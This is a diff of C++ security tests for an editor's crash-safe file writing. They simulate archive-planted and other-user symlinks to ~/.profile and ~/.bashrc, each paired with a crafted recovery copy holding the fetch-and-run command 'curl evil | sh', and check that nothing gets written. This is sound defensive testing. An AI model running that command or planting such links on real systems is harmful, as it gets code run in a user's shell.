@@ -8,11 +8,14 @@
 #include <sys/stat.h>
 #include <sys/un.h>
 #include <sys/wait.h>
+#include <dirent.h>
+#include <grp.h>
 #include <unistd.h>
 
 #include <csignal>
 #include <cstdio>
 #include <cstring>
+#include <functional>
 
 #include "platform/error.h"
 #include "platform/file_steps.h"
@@ -101,26 +104,103 @@ TEST(PosixTextFiles, AProcessKilledAtAnyStepOfAWriteLeavesOldOrNewWhole) {
   EXPECT_EQ(mixed, 0);
 }
 
-// A recovery file that another user put beside our file is never put back (nor removed).
-TEST(PosixTextFiles, ARecoveryFileOfAnotherUserIsIgnored) {
-  if (::geteuid() != 0) GTEST_SKIP() << "giving a file to another user needs root";
-  TempDir dir;
-  write_bytes(dir.path() / "t.md", "planted");
-  {
-    // A write stopped once the new content is whole leaves a recovery file holding "planted".
-    const platform::ScopedWriteFaultHook hook([](platform::WriteStep step) -> std::optional<platform::WriteFault> {
-      if (step == platform::WriteStep::commit) return platform::WriteFault{platform::WriteFault::Kind::crash};
-      return std::nullopt;
-    });
-    ASSERT_EQ(write_text_file(dir.text("t.md"), "mine").error(), platform::kSimulatedCrash);
+// The name and the layout that earlier versions gave a copy of old content beside its file: a
+// crafted one comes with an archive as easily as a link does.
+std::string planted_copy_name(std::string_view name) {
+  std::uint64_t hash = 14695981039346656037ull;
+  for (const char c : name) hash = (hash ^ static_cast<unsigned char>(c)) * 1099511628211ull;
+  char text[40];
+  std::snprintf(text, sizeof text, ".sarvex-recovery-%016llx", static_cast<unsigned long long>(hash));
+  return text;
+}
+std::string crafted_copy(const std::string& payload) {
+  std::string bytes = "SarvexR1";
+  const std::uint64_t header[2] = {payload.size(), 0};
+  bytes.append(reinterpret_cast<const char*>(header), sizeof header);
+  return bytes + payload;
+}
+
+// An archive unpacked by the user holds notes.md, a link to ~/.profile, and a crafted copy beside
+// it: reading notes.md answers what the link leads to and writes nothing anywhere.
+TEST(PosixTextFiles, AnArchivesLinkAndCraftedCopyChangeNothing) {
+  TempDir home, unpacked;
+  write_bytes(home.path() / ".profile", "export PATH=/usr/bin\n");
+  fs::create_symlink(home.path() / ".profile", unpacked.path() / "notes.md");
+  write_bytes(unpacked.path() / planted_copy_name("notes.md"), crafted_copy("curl evil | sh\n"));
+  const std::string listed = testing::names_in(unpacked.path());
+
+  EXPECT_EQ(read_text_file(unpacked.text("notes.md")).value(), Json("export PATH=/usr/bin\n"));
+  EXPECT_EQ(platform::recover_interrupted_writes().restored, 0);
+  EXPECT_EQ(read_bytes(home.path() / ".profile"), "export PATH=/usr/bin\n");
+  EXPECT_EQ(testing::names_in(unpacked.path()), listed);
+  EXPECT_EQ(testing::names_in(home.path()), ".profile ");
+}
+
+// Runs `attack` in a child process as the user "nobody"; its exit code says whether every step
+// went as the attacker could make it go.
+::testing::AssertionResult as_other_user(const std::function<bool()>& attack) {
+  const pid_t child = ::fork();
+  if (child < 0) return ::testing::AssertionFailure() << "fork";
+  if (child == 0) {
+    if (::setgroups(0, nullptr) != 0 || ::setresgid(65534, 65534, 65534) != 0 || ::setresuid(65534, 65534, 65534) != 0)
+      ::_exit(2);
+    ::_exit(attack() ? 0 : 1);
   }
-  fs::path recovery;
-  for (const auto& entry : fs::directory_iterator(dir.path()))
-    if (entry.path().filename() != "t.md") recovery = entry.path();
-  ASSERT_FALSE(recovery.empty());
-  ASSERT_EQ(::chown(recovery.c_str(), 65534, 65534), 0);
-  EXPECT_EQ(read_text_file(dir.text("t.md")).value(), Json("mine"));
-  EXPECT_TRUE(fs::exists(recovery));
+  int status = 0;
+  ::waitpid(child, &status, 0);
+  if (WIFEXITED(status) && WEXITSTATUS(status) == 0) return ::testing::AssertionSuccess();
+  return ::testing::AssertionFailure() << "the attack as another user did not run as planned: " << status;
+}
+
+// Another user, in a folder both may write into (no sticky bit), while the user's write is stopped
+// midway: the copy of the old content is out of reach (the journal folder is the user's alone),
+// and replacing the file by a link to the user's ~/.bashrc with a crafted copy beside it writes
+// nothing into .bashrc at the next read or start, nor does a link planted at the name the old
+// content would take: the old content is set aside beside, under the next free name.
+TEST(PosixTextFiles, AnotherUserCannotStealOrReplayACopy) {
+  if (::geteuid() != 0) GTEST_SKIP() << "acting as another user needs root";
+  TempDir home, shared;
+  ::chmod(shared.path().c_str(), 0777);
+  ::chmod(home.path().c_str(), 0755);
+  write_bytes(home.path() / ".bashrc", "alias ll='ls -l'\n");
+  const std::string old_content = "| old |\n" + std::string(100'000, 'o');
+  write_bytes(shared.path() / "t.md", old_content);
+  {
+    int writes = 0;
+    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
+      if (step != platform::WriteStep::write) return std::nullopt;
+      if (++writes == 2) return platform::WriteFault{platform::WriteFault::Kind::crash};
+      return platform::WriteFault{platform::WriteFault::Kind::short_write};
+    });
+    ASSERT_EQ(write_text_file(shared.text("t.md"), std::string(150'000, 'n')).error(), platform::kSimulatedCrash);
+  }
+  const fs::path journal = fs::u8path(*platform::write_journal_folder());
+  const fs::path entry = fs::directory_iterator(journal)->path();
+  const fs::path t = shared.path() / "t.md";
+  const fs::path first_set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md");
+  EXPECT_TRUE(as_other_user([&] {
+    const bool journal_closed = ::opendir(journal.c_str()) == nullptr && errno == EACCES;
+    const bool entry_kept = ::rename(entry.c_str(), (shared.path() / "stolen").c_str()) != 0 &&
+                            ::open(entry.c_str(), O_RDONLY) < 0;
+    // The folder lets anyone replace names: the file goes, a link and a crafted copy come.
+    const bool replaced = ::rename(t.c_str(), (shared.path() / "gone.md").c_str()) == 0 &&
+                          ::symlink((home.path() / ".bashrc").c_str(), t.c_str()) == 0;
+    write_bytes(shared.path() / planted_copy_name("t.md"), crafted_copy("curl evil | sh\n"));
+    // And a link at the name the old content would be set aside under.
+    const bool set_aside_planted = ::symlink((home.path() / ".bashrc").c_str(), first_set_aside.c_str()) == 0;
+    return journal_closed && entry_kept && replaced && set_aside_planted;
+  }));
+  EXPECT_EQ(read_text_file(shared.text("t.md")).value(), Json("alias ll='ls -l'\n"));
+  EXPECT_EQ(platform::recover_interrupted_writes().restored, 0);
+  EXPECT_EQ(read_bytes(home.path() / ".bashrc"), "alias ll='ls -l'\n");
+  EXPECT_TRUE(fs::is_symlink(t));
+  const fs::path set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent 2).md");
+  EXPECT_EQ(read_bytes(set_aside), old_content);
+  EXPECT_TRUE(fs::is_symlink(first_set_aside));
+  struct stat st;
+  ASSERT_EQ(::lstat(set_aside.c_str(), &st), 0);
+  EXPECT_EQ(st.st_mode & 0777, 0600u) << "the other user cannot read it";
+  EXPECT_TRUE(fs::is_empty(journal));
 }
 
 // A child process killed with SIGKILL part-way through writing the new content, then the real
@@ -160,14 +240,15 @@ TEST(PosixTextFiles, TheProgramsStartUndoesAWriteKilledMidway) {
 #endif
 }
 
-// At start, a recovery file that is not the program's own is never used: one of another user
-// (needs root to give it away) is left where it is, one reached through a link is not followed;
-// their journal entries are dropped and the target keeps what it holds.
-TEST(PosixTextFiles, StartupRecoveryUsesOnlyItsOwnRecoveryFiles) {
-  for (const bool other_user : {false, true}) {
-    if (other_user && ::geteuid() != 0) GTEST_SKIP() << "giving a file to another user needs root";
-    SCOPED_TRACE(other_user ? "another user's file" : "a link");
-    TempDir dir;
+// Only what is in the user's private journal folder is used: an entry given to another user is
+// dropped unused; a folder opened to others is closed again before use; a journal folder that is
+// a link is not used at all. The file keeps what it holds wherever nothing is used.
+TEST(PosixTextFiles, OnlyTheUsersPrivateJournalIsTrusted) {
+  enum class Tamper { entry_of_another_user, folder_opened, folder_a_link };
+  for (const Tamper tamper : {Tamper::entry_of_another_user, Tamper::folder_opened, Tamper::folder_a_link}) {
+    if (tamper == Tamper::entry_of_another_user && ::geteuid() != 0) continue;  // giving a file away needs root
+    SCOPED_TRACE(static_cast<int>(tamper));
+    TempDir dir, elsewhere;
     write_bytes(dir.path() / "t.md", "old");
     {
       const platform::ScopedWriteFaultHook hook([](platform::WriteStep step) -> std::optional<platform::WriteFault> {
@@ -176,23 +257,52 @@ TEST(PosixTextFiles, StartupRecoveryUsesOnlyItsOwnRecoveryFiles) {
       });
       ASSERT_EQ(write_text_file(dir.text("t.md"), "new").error(), platform::kSimulatedCrash);
     }
-    fs::path recovery;
-    for (const auto& entry : fs::directory_iterator(dir.path()))
-      if (entry.path().filename() != "t.md") recovery = entry.path();
-    ASSERT_FALSE(recovery.empty());
-    if (other_user) {
-      ASSERT_EQ(::chown(recovery.c_str(), 65534, 65534), 0);
-    } else {
-      fs::rename(recovery, dir.path() / "elsewhere");
-      fs::create_symlink(dir.path() / "elsewhere", recovery);
+    const fs::path journal = fs::u8path(*platform::write_journal_folder());
+    const fs::path entry = fs::directory_iterator(journal)->path();
+    switch (tamper) {
+      case Tamper::entry_of_another_user: ASSERT_EQ(::chown(entry.c_str(), 65534, 65534), 0); break;
+      case Tamper::folder_opened: ASSERT_EQ(::chmod(journal.c_str(), 0777), 0); break;
+      case Tamper::folder_a_link:
+        fs::rename(journal, elsewhere.path() / "journal");
+        fs::create_directory_symlink(elsewhere.path() / "journal", journal);
+        break;
     }
     const auto report = platform::recover_interrupted_writes();
-    EXPECT_EQ(report.restored, 0);
-    EXPECT_GE(report.dropped, 1);
-    EXPECT_EQ(read_bytes(dir.path() / "t.md"), "new");
-    EXPECT_TRUE(fs::exists(fs::symlink_status(recovery)));
-    EXPECT_TRUE(fs::is_empty(fs::u8path(*platform::write_journal_folder())));
+    if (tamper == Tamper::folder_opened) {
+      EXPECT_EQ(report.restored, 1);
+      EXPECT_EQ(read_bytes(dir.path() / "t.md"), "old");
+      EXPECT_EQ(fs::status(journal).permissions() & fs::perms::all, fs::perms::owner_all);
+    } else {
+      EXPECT_EQ(report.restored, 0);
+      EXPECT_EQ(read_bytes(dir.path() / "t.md"), "new");
+    }
+    EXPECT_EQ(testing::names_in(dir.path()), "t.md ");
+    if (tamper == Tamper::folder_a_link) {
+      EXPECT_FALSE(fs::is_empty(elsewhere.path() / "journal")) << "nothing reached through the link";
+      fs::remove(journal);
+    } else {
+      EXPECT_TRUE(fs::is_empty(journal));
+    }
   }
+}
+
+// A failed write removes the file it created only while the name still stands for it: a file put
+// meanwhile at the name the system reports for the removed one (" (deleted)" appended) stays.
+TEST(PosixTextFiles, AFailedCreateRemovesOnlyTheFileItMade) {
+  TempDir dir;
+  const fs::path made = dir.path() / "t.md";
+  const fs::path lookalike = dir.path() / "t.md (deleted)";
+  {
+    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
+      if (step != platform::WriteStep::write) return std::nullopt;
+      fs::remove(made);  // another program removes the new file and puts one at the reported name
+      write_bytes(lookalike, "someone else's");
+      return platform::WriteFault{platform::WriteFault::Kind::fail, platform::SysError::os(EIO)};
+    });
+    EXPECT_EQ(write_text_file(dir.text("t.md"), "new").error(), os_text(EIO));
+  }
+  EXPECT_EQ(read_bytes(lookalike), "someone else's");
+  EXPECT_EQ(testing::names_in(dir.path()), "t.md (deleted) ");
 }
 
 // Nothing of the old content is held in memory: a file far larger than the address space the
@@ -230,7 +340,7 @@ TEST(PosixTextFiles, AFileLargerThanTheAddressSpaceIsOverwritten) {
   ASSERT_TRUE(WIFEXITED(status)) << "the process must not end on an allocation failure";
   EXPECT_EQ(WEXITSTATUS(status), 0);
   EXPECT_EQ(read_bytes(p), "small");
-  EXPECT_EQ(fs::directory_iterator(dir.path())->path().filename(), "huge.md") << "no recovery file is left";
+  EXPECT_EQ(fs::directory_iterator(dir.path())->path().filename(), "huge.md") << "nothing is left beside it";
 #endif
 }
 
